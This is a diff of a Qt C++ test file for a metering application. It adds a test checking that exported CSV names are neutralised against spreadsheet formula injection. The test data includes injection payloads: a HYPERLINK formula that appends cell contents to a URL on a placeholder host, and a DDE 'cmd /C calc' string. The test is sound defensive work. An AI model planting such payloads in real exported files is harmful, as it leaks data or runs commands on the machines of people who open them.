@@ -17,6 +17,7 @@
 #include <QTextCodec>
 #include <QtTest>
 
+#include <algorithm>
 #include <memory>
 
 using namespace ViewsTest;
@@ -191,6 +192,11 @@ private Q_SLOTS:
     void exportAllLeavesOutDisabledBoards();
     void exportAllWithoutTransformer();
     void exportAllQuotesFields();
+    // A board or breaker name that a spreadsheet would run as a formula is
+    // written as text, in Export All and in the table shown; ordinary names
+    // and the numbers stay as they were.
+    void exportNamesAsText_data();
+    void exportNamesAsText();
     void exportFileNames_data();
     void exportFileNames();
     void exportRefusedOrFailed();
@@ -695,7 +701,7 @@ void tst_Metering::exportAll()
     MeteringFixture f;
     f.breaker(PbmInline, 6)->current.setValue(21, 22, 23);
     f.board(Input1)->voltageLineToLine.setValue(1, 2, 3);
-    // The date and time as Formats has them.
+    // A full date and time, whatever the display's formats show.
     f.store.setSettingValue(Pelmora::ISettings::DateFormat, QStringLiteral("dd.MM.yyyy"));
     f.store.setSettingValue(Pelmora::ISettings::TimeFormat, QStringLiteral("hhmm"));
     QTemporaryDir dir;
@@ -709,7 +715,7 @@ void tst_Metering::exportAll()
     QVERIFY(!bytes.contains('\r'));
     const QStringList lines = QString::fromUtf8(bytes.mid(3)).split(QLatin1Char('\n'));
     const auto dateLine = [](const QDateTime &time) {
-        return QStringLiteral("Date/Time:,") + time.toString(QStringLiteral("dd.MM.yyyy hhmm"));
+        return QStringLiteral("Date/Time:,") + time.toString(QStringLiteral("ddd MMMM d hh:mm:ss t yyyy"));
     };
     QVERIFY2(lines.at(0) == dateLine(before) || lines.at(0) == dateLine(after), qPrintable(lines.at(0)));
     QCOMPARE(lines.mid(1, 6), (QStringList{QStringLiteral("Model,PDU 300"), QStringLiteral("Name Plate Rating,300 kVA"),
@@ -840,6 +846,63 @@ void tst_Metering::exportAllQuotesFields()
     QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
     const QString text = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV"))));
     QVERIFY(text.contains(QStringLiteral(",\"Pump 6, \"\"north\"\"\",,,,")));
+}
+
+void tst_Metering::exportNamesAsText_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("written"); // the field a reader takes
+
+    QTest::newRow("equals") << "=HYPERLINK(\"http://x/\"&A1,\"Open\")" << "'=HYPERLINK(\"http://x/\"&A1,\"Open\")";
+    QTest::newRow("plus") << "+1+1" << "'+1+1";
+    QTest::newRow("minus") << "-2+3" << "'-2+3";
+    QTest::newRow("at sign") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
+    QTest::newRow("ordinary") << "Pump 6" << "Pump 6";
+}
+
+void tst_Metering::exportNamesAsText()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, written);
+    MeteringFixture f;
+    f.board(PbmNorth)->setName(name);
+    f.breaker(PbmInline, 6)->setName(name);
+    f.breaker(PbmInline, 6)->current.setValue(21.5, 22, 23);
+    const Pelmora::TripleDoubleValue &current = f.breaker(PbmInline, 6)->current;
+    QTemporaryDir dir;
+
+    f.metering->setExportAll(true);
+    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
+    const QStringList lines = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV"))).mid(3)).split('\n');
+    QStringList boardLine;
+    QStringList breakerLine;
+    for (const QString &line : lines) {
+        const QStringList fields = csvFields(line);
+        if (fields.size() > 1 && fields.at(0) == written && fields.at(1).isEmpty())
+            boardLine = fields;
+        if (fields.size() > 1 && fields.at(1) == written)
+            breakerLine = fields;
+    }
+    QCOMPARE(boardLine.size(), 117);
+    QCOMPARE(breakerLine.size(), 117);
+    QCOMPARE(breakerLine.at(0), f.board(PbmInline)->name());
+    // The numbers are written as before.
+    QVERIFY(breakerLine.mid(13).contains(current.value1Str()));
+    QVERIFY(!current.value1Str().startsWith(QLatin1Char('\'')));
+
+    // The table shown: the panel board's breakers.
+    f.metering->setExportAll(false);
+    f.metering->setSelectedMetering(f.rowOf(PbmInline, -1));
+    QVERIFY(f.metering->exportFile(QStringLiteral("sub"), dir.path(), QStringLiteral("CSV")));
+    const QStringList sub = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("sub.CSV"))).mid(3)).split('\n');
+    const auto pump = std::find_if(sub.begin(), sub.end(), [&](const QString &line) {
+        return csvFields(line).value(0).endsWith(name);
+    });
+    QVERIFY2(pump != sub.end(), qPrintable(sub.join('\n')));
+    const QStringList fields = csvFields(*pump);
+    // The slot number comes first: "6 " and the name, a text either way.
+    QCOMPARE(fields.at(0), QStringLiteral("6 ") + name);
+    QCOMPARE(fields.mid(1, 3), (QStringList{current.value1Str(), current.value2Str(), current.value3Str()}));
 }
 
 void tst_Metering::exportFileNames_data()
